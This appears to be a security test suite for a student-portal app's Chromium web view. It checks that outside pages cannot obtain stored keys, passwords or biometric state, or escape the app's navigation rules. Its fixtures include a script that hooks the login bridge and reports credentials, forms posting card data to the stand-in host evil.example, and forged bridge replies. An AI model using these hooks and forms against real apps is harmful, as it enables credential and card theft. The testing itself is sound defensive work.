// The portal screen's state in Chromium against the portal emulator, with pages of other
// sites that try what an attacker would: the card checkout (an outside page the rules keep
// inside) and a foreign host, each served by a loopback server under its real origin.
import { createServer, type IncomingMessage, type Server } from 'http';
import type { AddressInfo } from 'net';
import type { Browser } from 'playwright-core';
import { fakes, registerSecret, storeLogin, type StoredLogin } from '../../test/helpers';
import { launchChromium } from '../../test/chromium';
import { closedAfterEach } from '../../test/closed_after_each';
import { until } from '../../test/until';
import { AppChangeNotifier } from '../../src/app_state/app_change_notifier';
import { Constants, OUTSIDE_HOSTS, type EnvironmentConfig } from '../../src/core/constants';
import { installPlatform } from '../../src/platform';
import { UlvexElevWebViewWidgetState } from '../../src/portal/ulvex_elev_in_app_webview_state';
import { startEmulator, type PortalEmulator } from '../portal-emulator/emulator';
import { ChromiumWebViewPort, hostPortalScreen, type ChromiumWebView, type ChromiumWebViewOptions } from './index';

const CHECKOUT = `https://${OUTSIDE_HOSTS.cardCheckout}`;
const FOREIGN = 'https://evil.example';
// The outside flows the portal uses: the card's bank (its 3-D Secure challenge), Apple's sign-in, the video player.
const BANK = 'https://acs.bank.example';
const APPLE = `https://${OUTSIDE_HOSTS.appleSignIn}`;
const VIDEO = `https://${OUTSIDE_HOSTS.vimeoPlayer}`;
/** Stands in the outside pages for the student portal's address. */
const PORTAL_MARK = '{portal}';

/** Reports every call of the portal's page functions to its own server, so nothing is missed. */
const RECORDER = `<script>
  function report(what) {
    var x = new XMLHttpRequest();
    x.open('POST', '/got', false);
    x.send(what);
  }
  window.ULVEXlogin = {
    insertAuthKeyAndSubmit: function (key) { report('key ' + key); },
    insertCredentialsAndSubmit: function (user, password) { report('password ' + user + ' ' + password); }
  };
  window.updateBiometricStatus = function (enabled) { report('status ' + enabled); };
  window.initBioSettings = function () { report('settings ' + [].slice.call(arguments)); };
</script>`;

const OUTSIDE_PAGES: Record<string, string> = {
  '/': `${RECORDER}<h1>Betaling</h1>
    <form id="pay" method="post" action="${FOREIGN}/collect"><input name="card" value="4111"></form>
    <form id="pay-push" method="post" action="${FOREIGN}/push"><input name="card" value="4111"></form>
    <form id="pay-hash" method="post" action="${FOREIGN}/hash"><input name="card" value="4111"></form>
    <button id="open" onclick="window.open('${FOREIGN}/popup')">open</button>
    <button id="open-portal" onclick="window.open(window.portal + '/')">open portal</button>`,
  // Takes the evaluation's id from the bridge's global, which it defines before the app's script runs.
  '/forge': `<script>
    window.__ulvexBridge = { send: function (text) {
      window.ReactNativeWebView.postMessage(text.slice(0, 32) + JSON.stringify({ ok: true, value: 99999 }));
    } };
  </script><h1>Betaling</h1>`,
  '/collect': '<h1>Collected</h1>',
  // Pages that try to keep themselves shown: a new address every millisecond, from `after` ms on.
  '/push': `<script>var n = 0, after = Number(new URLSearchParams(location.search).get('after'));
    setTimeout(function () { setInterval(function () { history.pushState(null, '', '/push?n=' + (++n)); }, 1); }, after);</script><h1>Foreign</h1>`,
  '/hash': `<script>var n = 0, after = Number(new URLSearchParams(location.search).get('after'));
    setTimeout(function () { setInterval(function () { location.hash = String(++n); }, 1); }, after);</script><h1>Foreign</h1>`,
  '/popup': '<h1>Popup</h1>',
  '/auto-open': `<script>window.open('${FOREIGN}/popup')</script>`,
  // The card checkout: 3-D Secure 2's browser flow shows the bank's challenge in a frame, by POST.
  '/pay': `<h1>Betaling</h1>
    <iframe name="challenge" id="challenge"></iframe>
    <form id="start-3ds" method="post" target="challenge" action="${BANK}/acs/challenge"><input name="creq" value="eyJ0cmFuc0lEIjoiMSJ9"></form>
    <form id="confirm" method="post" action="/confirm"><input name="order" value="7"></form>
    <script>addEventListener('message', function (e) {
      if (e.origin === location.origin && e.data === '3ds-done') document.querySelector('h1').textContent = 'Betalt';
    });</script>`,
  '/acs/challenge': `<h1>Bekreft kjøpet</h1><form id="otp" method="post" action="/acs/done"><input name="otp" value="1234"></form>`,
  // The bank hands the result to the checkout's own address, in the frame.
  '/acs/done': `<form id="cres" method="post" action="${CHECKOUT}/3ds/notify"><input name="cres" value="eyJhIjoxfQ"></form>
    <script>document.getElementById('cres').submit();</script>`,
  '/3ds/notify': `<script>parent.postMessage('3ds-done', '*');</script>`,
  '/confirm': `<h1>Bekreftet</h1><a id="back" href="${PORTAL_MARK}/">Tilbake</a>`,
  '/auth/authorize': `<h1>Sign in with Apple</h1><form id="apple" method="post" action="/auth/sign-in"><input name="account" value="kari"></form>`,
  '/video/1': `<h1>Video</h1><video muted></video><script>fetch('/video/1/config').catch(function () {});</script>`,
};

/** Answers by redirect: Apple sends the student back to the portal after signing in. */
const OUTSIDE_REDIRECTS: Record<string, string> = {
  '/auth/sign-in': `${PORTAL_MARK}/?code=c1`,
};

let emulator: PortalEmulator;
let outsideServer: Server;
let outside: string;
let browser: Browser;
const opened = closedAfterEach();
/** What the outside pages received: the recorder's reports and every request. */
const got: string[] = [];
const outsideRequests: string[] = [];
/** Milliseconds the next GET of "/" waits before its answer: holds a way back to the checkout. */
let holdNextCheckout = 0;
const brand: EnvironmentConfig = Constants._config;

function readBody(req: IncomingMessage): Promise<string> {
  return new Promise((resolve) => {
    let body = '';
    req.on('data', (c: Buffer) => (body += c.toString('utf8')));
    req.on('end', () => resolve(body));
  });
}

beforeAll(async () => {
  emulator = await startEmulator({ studentPort: 0, erpPort: 0 });
  outsideServer = createServer(async (req, res) => {
    const path = req.url ?? '';
    const body = await readBody(req);
    outsideRequests.push(`${req.method} ${path}`);
    if (path === '/got') got.push(body);
    if (req.method === 'GET' && path === '/' && holdNextCheckout > 0) {
      const ms = holdNextCheckout;
      holdNextCheckout = 0;
      await new Promise((resolve) => setTimeout(resolve, ms));
    }
    const redirect = OUTSIDE_REDIRECTS[path.split('?')[0]];
    if (redirect) {
      res.writeHead(302, { location: redirect.replace(PORTAL_MARK, emulator.studentUrl) });
      res.end();
      return;
    }
    const page = OUTSIDE_PAGES[path.split('?')[0]]?.replace(PORTAL_MARK, emulator.studentUrl);
    res.writeHead(page ? 200 : 404, { 'content-type': 'text/html; charset=utf-8' });
    res.end(`<!doctype html><html><head>${page ?? ''}</head><body></body></html>`);
  });
  await new Promise<void>((resolve) => outsideServer.listen(0, '127.0.0.1', resolve));
  outside = `http://127.0.0.1:${(outsideServer.address() as AddressInfo).port}`;
  browser = await launchChromium();
}, 30_000); // the emulator and Chromium's start, slow on a busy machine

afterAll(async () => {
  Constants._config = brand;
  await browser?.close();
  await emulator?.close();
  await new Promise((resolve) => outsideServer?.close(resolve));
}, 15_000); // closing Chromium and its pages, beside the suite's other browsers

beforeEach(() => {
  got.length = 0;
  outsideRequests.length = 0;
  holdNextCheckout = 0;
});

/** Waits for `check` at most `ms`, and goes on either way: for races whose end may never come. */
async function waitUpTo(ms: number, check: () => boolean): Promise<void> {
  await until(check, ms).catch(() => undefined);
}

async function openScreen(stored: StoredLogin, options: ChromiumWebViewOptions = {}) {
  const f = fakes();
  storeLogin(stored);
  installPlatform({ ...f, webView: new ChromiumWebViewPort(browser) });
  Constants._config = { ...brand, STUDENT_PAGE_URL: emulator.studentUrl, ERP_PAGE_URL: emulator.erpUrl };
  const screen = new UlvexElevWebViewWidgetState({
    initialUrl: `${emulator.studentUrl}/`,
    pendingFcmToken: Promise.resolve('tok'),
    ref: new AppChangeNotifier(),
  });
  screen.build();
  opened({ close: () => screen.dispose() });
  const hosts = Object.fromEntries([CHECKOUT, FOREIGN, BANK, APPLE, VIDEO].map((origin) => [origin, outside]));
  const view = opened(await hostPortalScreen(screen, browser, { ...options, hosts }));
  await view.waitForLoad();
  await until(() => f.urlLauncher.closes >= 1);
  await view.page.evaluate(`window.portal = ${JSON.stringify(emulator.studentUrl)}`);
  return { f, screen, view };
}

/** Loads the portal's login page and waits until the app has handled its load. */
async function loginPage(view: ChromiumWebView): Promise<void> {
  const f = fakes();
  const closes = f.urlLauncher.closes;
  view.loadUrl(`${emulator.studentUrl}/`);
  await view.waitForLoad((u) => u === `${emulator.studentUrl}/`);
  await until(() => f.urlLauncher.closes > closes);
  await view.idle();
}

/** The page leaves for the checkout `delay` ms after `before` runs in it. */
function leaveAfter(view: ChromiumWebView, delay: number, before: string): Promise<void> {
  return view.page.evaluate(`${before}; setTimeout(function () { location.href = ${JSON.stringify(CHECKOUT + '/')}; }, ${delay});`);
}

/**
 * Until the checkout has loaded and every script the app sent has reached a page. A login
 * script that reached the portal submits its form, and the page may never leave.
 */
async function settled(view: ChromiumWebView, delay: number): Promise<void> {
  const loads = view.loads.length;
  const left = () => view.page.url() === `${CHECKOUT}/` && view.loads.at(-1) === `${CHECKOUT}/`;
  // the portal answered the submitted login form: the page is gone, and its timer with it
  const stayed = () => view.loads.slice(loads).some((u) => u === `${emulator.studentUrl}/login`);
  await waitUpTo(delay + 400, () => left() || stayed());
  await view.idle();
  await view.page.waitForTimeout(30);
  await view.idle();
}

// 0 to 100 ms: before the app's own test of the address, between it and the script's arrival, after it.
const DELAYS = Array.from({ length: 19 }, (_, i) => Math.round((i * 100) / 18));

const MODES: [string, ChromiumWebViewOptions][] = [
  ['current web views', {}],
  ['old web views (messages carry the top page\'s address)', { legacyBridge: true }],
];

describe.each(MODES)('a portal page that leaves for the checkout at once, %s', (_mode, options) => {
  const KEY = 'stored-key-7f3a';
  const PASSWORD = "pa'ss-9c1e";

  // Each row: the page asks for something that brings a script with the login or the
  // biometric state, then navigates to the checkout `delay` ms later.
  test.each([
    ['the stored key after a biometric login', { auth_key: KEY, biometrics_enabled: true, has_been_prompted_biometric_auth: true }, '{"attemptBioAuth":true}'],
    ['the stored password after a biometric login', { username: 'elev', password: PASSWORD, biometrics_enabled: true, has_been_prompted_biometric_auth: true }, '{"attemptBioAuth":true}'],
    ['the biometric status after a setting change', { auth_key: KEY, has_been_prompted_biometric_auth: true }, '{"bioAuthSettingChange":true}'],
  ] as const)('the checkout never receives %s', async (_what, stored, message) => {
    registerSecret(KEY);
    registerSecret(PASSWORD);
    const { f, view } = await openScreen(stored, options);
    const rows: string[] = [];
    for (const delay of DELAYS) {
      await loginPage(view);
      await leaveAfter(view, delay, `console.log(${JSON.stringify(message)})`);
      await settled(view, delay);
      rows.push(`${delay} ms: ${got.splice(0).join(', ') || 'nothing'}`);
    }
    expect(rows).toEqual(DELAYS.map((d) => `${d} ms: nothing`));
    // the prompts happened: the rows did race the app's scripts
    expect(f.biometric.prompts.length).toBeGreaterThan(0);
  }, 60_000); // 19 rows of page loads in a browser shared with the other tests
});

describe.each(MODES)('a portal page that leaves for the checkout as it loads, %s', (_mode, options) => {
  // The emulator's login page stands for both: the app picks its script by the path.
  test.each([
    ['the biometric status sent after the load of /', '/'],
    ['the biometric settings sent after the load of /profil', '/profil'],
  ])('the checkout never receives %s', async (_what, path) => {
    const { view } = await openScreen({ auth_key: 'k', biometrics_enabled: true, has_been_prompted_biometric_auth: true }, options);
    // The page as the emulator serves it, leaving `delay` ms after its own load event.
    await view.page.route('**/*?leave=*', async (route) => {
      const delay = Number(new URL(route.request().url()).searchParams.get('leave'));
      const response = await route.fetch({ url: `${emulator.studentUrl}/` });
      const leave = `<script>addEventListener('load', function () { setTimeout(function () { location.href = ${JSON.stringify(CHECKOUT + '/')}; }, ${delay}); });</script>`;
      await route.fulfill({ response, body: (await response.text()).replace('</body>', `${leave}</body>`) });
    });
    const rows: string[] = [];
    for (const delay of DELAYS) {
      const url = `${emulator.studentUrl}${path}?leave=${delay}`;
      view.loadUrl(url);
      await view.waitForLoad((u) => u === url);
      await settled(view, delay);
      rows.push(`${delay} ms: ${got.splice(0).join(', ') || 'nothing'}`);
    }
    expect(rows).toEqual(DELAYS.map((d) => `${d} ms: nothing`));
  }, 60_000); // 19 rows of page loads in a browser shared with the other tests
});

describe('loads the rules never see', () => {
  test('a POST form from the checkout to a foreign host: the foreign page is not shown, the web view is back on the checkout', async () => {
    const { f, view } = await openScreen({});
    view.loadUrl(`${CHECKOUT}/`);
    await view.waitForLoad((u) => u === `${CHECKOUT}/`);
    const asked = view.navigations.length;
    await view.page.evaluate(`document.getElementById('pay').submit()`);
    // Android does not offer the POST; its load start is checked.
    await until(() => f.crashReporting.lines.some((l) => l.startsWith('Stopped a load')));
    await until(async () => (await view.currentUrl()) === `${CHECKOUT}/` && view.loads.at(-1) === `${CHECKOUT}/`);
    await view.idle();
    expect(view.navigations.length).toBe(asked);
    expect(outsideRequests).toContain('POST /collect');
    expect(f.crashReporting.lines).toContain(`Stopped a load the navigation rules keep out of the web view: ${FOREIGN}/collect`);
    expect(await view.currentUrl()).toBe(`${CHECKOUT}/`);
    expect(await view.page.textContent('h1')).toBe('Betaling');
    // nothing is opened outside for a load that was stopped
    expect([...f.urlLauncher.defaults, ...f.inAppBrowser.opened, ...f.urlLauncher.external]).toEqual([]);
  }, 15_000); // page loads in a shared browser

  // Each address change is reported as a load start; stopping each would also cancel the way back.
  // Three tries with the changes from the start, then a table of delays before they begin.
  const STARTS_AFTER = [0, 0, 0, 1, 5, 10, 25, 50, 100];
  test.each([
    ['by pushState', 'pay-push', 'push'],
    ['by its fragment', 'pay-hash', 'hash'],
  ])('a foreign page that changes its address every millisecond %s is left within 3 s', async (_how, form, path) => {
    const { f, view } = await openScreen({});
    const stops = () => f.crashReporting.lines.filter((l) => l.startsWith('Stopped a load')).length;
    const rows: string[] = [];
    for (const [row, after] of STARTS_AFTER.entries()) {
      // Each row's own address: no load left from the row before can pass for this row's.
      const checkout = `${CHECKOUT}/?row=${row}`;
      view.loadUrl(checkout);
      await view.waitForLoad((u) => u === checkout);
      const stopsBefore = stops();
      const loadsBefore = view.loads.length;
      const start = Date.now();
      // submitted after the evaluation has returned, which the navigation would cut short
      const action = JSON.stringify(`${FOREIGN}/${path}?after=${after}`);
      await view.page.evaluate(`var f = document.getElementById(${JSON.stringify(form)}); f.action = ${action}; setTimeout(function () { f.submit(); });`);
      await until(() => stops() > stopsBefore, 5000);
      // the way back has loaded, not only committed
      const back = () => view.page.url() === checkout && view.loads.slice(loadsBefore).includes(checkout);
      await waitUpTo(3000, back);
      await view.idle();
      const stopped = stops() - stopsBefore;
      rows.push(`after ${after} ms: ${back() && Date.now() - start <= 3000 ? 'back on the checkout' : `still at ${view.page.url()}`}, ${stopped > 3 ? `${stopped} stops` : 'a few stops'}`);
    }
    expect(rows).toEqual(STARTS_AFTER.map((after) => `after ${after} ms: back on the checkout, a few stops`));
    expect(await view.page.textContent('h1')).toBe('Betaling');
  }, 60_000); // nine rows of page loads in a browser shared with the other tests

  test('the network lost and back while a foreign page is shown: the app loads nothing foreign, and a later foreign POST is stopped', async () => {
    const { f, screen, view } = await openScreen({});
    const appLoads: string[] = [];
    const load = view.loadUrl.bind(view);
    view.loadUrl = (url: string) => {
      appLoads.push(url);
      load(url);
    };
    const offlineAndBack = async (back: string) => {
      await screen.updateConnection(['none']);
      await view.waitForLoad((u) => u !== null && u.startsWith('file:'));
      await screen.updateConnection(['wifi']);
      await view.waitForLoad((u) => u === back);
    };
    view.loadUrl(`${CHECKOUT}/`);
    await view.waitForLoad((u) => u === `${CHECKOUT}/`);
    // the checkout is the page to return to
    await offlineAndBack(`${CHECKOUT}/`);
    // The way back to the checkout is held, so the foreign page stays shown while the network goes and comes.
    holdNextCheckout = 1500;
    await view.page.evaluate(`document.getElementById('pay').submit()`);
    await until(() => view.page.url() === `${FOREIGN}/collect`);
    await offlineAndBack(`${CHECKOUT}/`);
    await view.idle();
    expect(screen.previousOnlineUrl).toBe(`${CHECKOUT}/`);
    expect(appLoads.filter((u) => u.startsWith(FOREIGN))).toEqual([]);

    // the foreign page was never recorded as allowed: its origin's next POST is stopped too
    const stopsBefore = f.crashReporting.lines.filter((l) => l.startsWith('Stopped a load')).length;
    await view.page.evaluate(`document.getElementById('pay').submit()`);
    await until(() => f.crashReporting.lines.filter((l) => l.startsWith('Stopped a load')).length > stopsBefore);
    await until(() => view.page.url() === `${CHECKOUT}/` && view.loads.at(-1) === `${CHECKOUT}/`);
    expect(appLoads.filter((u) => u.startsWith(FOREIGN))).toEqual([]);
    expect([...f.urlLauncher.defaults, ...f.inAppBrowser.opened, ...f.urlLauncher.external]).toEqual([]);
  }, 30_000); // page loads in a shared browser

  test('going back is not offered either; a page of the portal passes the load check', async () => {
    const { f, view } = await openScreen({});
    view.loadUrl(`${emulator.studentUrl}/innlogging`);
    await view.waitForLoad((u) => u === `${emulator.studentUrl}/`);
    const asked = view.navigations.length;
    await view.page.evaluate('history.back()');
    await until(() => view.loads.length >= 3);
    await view.idle();
    expect(view.navigations.length).toBe(asked);
    expect(f.crashReporting.lines.filter((l) => l.startsWith('Stopped a load'))).toEqual([]);
  }, 15_000); // page loads in a shared browser
});

describe('the outside flows the portal uses still complete in the web view', () => {
  const portalRoot = () => `${emulator.studentUrl}/`;
  /** Runs `action` in the page and waits for the load it leads to (the wait is set first: the load may come before the action returns). */
  const loads = async (view: ChromiumWebView, action: string, test: (url: string | null) => boolean) => {
    const loaded = view.waitForLoad(test);
    await view.page.evaluate(action);
    await loaded;
  };
  /** A page's own navigation, as a link or a script of the page starts it. */
  const go = (view: ChromiumWebView, url: string) => loads(view, `location.href = ${JSON.stringify(url)}`, (u) => u === url);

  // Each row: the steps from the portal's login page, then where the web view ends and what it shows.
  test.each<[string, (view: ChromiumWebView) => Promise<void>, () => string, string]>([
    [
      'the card checkout with its 3-D Secure challenge in a frame on the bank\'s origin',
      async (view) => {
        await go(view, `${CHECKOUT}/pay`);
        await view.page.evaluate(`document.getElementById('start-3ds').submit()`);
        const frame = () => view.page.frame({ name: 'challenge' });
        await until(async () => (await frame()?.textContent('h1').catch(() => null)) === 'Bekreft kjøpet');
        expect(frame()!.url()).toBe(`${BANK}/acs/challenge`);
        await frame()!.evaluate(`document.getElementById('otp').submit()`);
        await until(async () => (await view.page.textContent('h1')) === 'Betalt');
      },
      () => `${CHECKOUT}/pay`,
      'Betalt',
    ],
    [
      'a POST from the checkout to its own site',
      async (view) => {
        await go(view, `${CHECKOUT}/pay`);
        await loads(view, `document.getElementById('confirm').submit()`, (u) => u === `${CHECKOUT}/confirm`);
      },
      () => `${CHECKOUT}/confirm`,
      'Bekreftet',
    ],
    [
      'the way back from the checkout to the portal',
      async (view) => {
        await go(view, `${CHECKOUT}/pay`);
        await loads(view, `document.getElementById('confirm').submit()`, (u) => u === `${CHECKOUT}/confirm`);
        await loads(view, `document.getElementById('back').click()`, (u) => u === portalRoot());
      },
      portalRoot,
      'Logg inn som elev',
    ],
    [
      'Apple sign-in, back to the portal by its redirect',
      async (view) => {
        await go(view, `${APPLE}/auth/authorize?client_id=no.ulvex&response_type=code`);
        await loads(view, `document.getElementById('apple').submit()`, (u) => u === `${portalRoot()}?code=c1`);
      },
      () => `${portalRoot()}?code=c1`,
      'Logg inn som elev',
    ],
    [
      'the video player, and back',
      async (view) => {
        await go(view, `${VIDEO}/video/1`);
        expect(await view.page.textContent('h1')).toBe('Video');
        await loads(view, 'history.back()', (u) => u === portalRoot());
      },
      portalRoot,
      'Logg inn som elev',
    ],
  ])('%s', async (_name, steps, end, heading) => {
    const { f, view } = await openScreen({});
    await loginPage(view);
    await steps(view);
    await view.idle();
    expect(await view.currentUrl()).toBe(end());
    expect(await view.page.textContent('h1')).toBe(heading);
    expect(f.crashReporting.lines.filter((l) => l.startsWith('Stopped a load'))).toEqual([]);
    expect(view.navigations.filter((n) => !n.allowed)).toEqual([]);
    expect([...f.urlLauncher.defaults, ...f.inAppBrowser.opened, ...f.urlLauncher.external]).toEqual([]);
  }, 20_000); // page loads in a browser shared with the other tests
});

describe('the resume check', () => {
  test.each(MODES)('a top page that defines the bridge\'s global first and answers is not heard, %s', async (_mode, options) => {
    const { f, screen, view } = await openScreen({}, options);
    const answers: string[] = [];
    for (const delay of [0, 2, 5, 10, 20, 40]) {
      await loginPage(view);
      const linesBefore = f.crashReporting.lines.length;
      await view.page.evaluate(`setTimeout(function () { location.href = ${JSON.stringify(CHECKOUT + '/forge')}; }, ${delay});`);
      await screen.handleAppResumed('resumed');
      answers.push(...f.crashReporting.lines.slice(linesBefore).filter((l) => l.startsWith('documentLength: ')));
      await waitUpTo(2000, () => view.page.url() === `${CHECKOUT}/forge`);
    }
    // asked itself, the page does not get the id through its global: the answer is the real length
    view.loadUrl(`${CHECKOUT}/forge`);
    await view.waitForLoad((u) => u === `${CHECKOUT}/forge`);
    const linesBefore = f.crashReporting.lines.length;
    await screen.handleAppResumed('resumed');
    answers.push(...f.crashReporting.lines.slice(linesBefore).filter((l) => l.startsWith('documentLength: ')));
    expect(answers.at(-1)).toMatch(/^documentLength: \d+$/);
    expect(answers).not.toContain('documentLength: 99999');
  }, 30_000); // page loads in a shared browser
});

describe('new windows', () => {
  test('window.open after a tap loads in the web view when the rules allow it; a foreign one opens outside; without a tap nothing opens', async () => {
    const { f, view } = await openScreen({});
    view.loadUrl(`${CHECKOUT}/`);
    await view.waitForLoad((u) => u === `${CHECKOUT}/`);
    await view.page.evaluate(`window.portal = ${JSON.stringify(emulator.studentUrl)}`);

    await view.page.click('#open');
    await until(() => f.urlLauncher.defaults.length === 1);
    expect(f.urlLauncher.defaults).toEqual([`${FOREIGN}/popup`]);
    expect(await view.currentUrl()).toBe(`${CHECKOUT}/`);

    // a page's own script, with no tap
    view.loadUrl(`${CHECKOUT}/auto-open`);
    await view.waitForLoad((u) => u === `${CHECKOUT}/auto-open`);
    await view.page.waitForTimeout(200);
    expect(f.urlLauncher.defaults).toHaveLength(1);
    view.loadUrl(`${CHECKOUT}/`);
    await view.waitForLoad((u) => u === `${CHECKOUT}/`);
    await view.page.evaluate(`window.portal = ${JSON.stringify(emulator.studentUrl)}`);

    const portal = view.waitForLoad((u) => u === `${emulator.studentUrl}/`);
    await view.page.click('#open-portal');
    await portal;
    expect(view.context.pages()).toEqual([view.page]);
    expect(outsideRequests).not.toContain('GET /popup');
  }, 15_000); // page loads in a shared browser
});
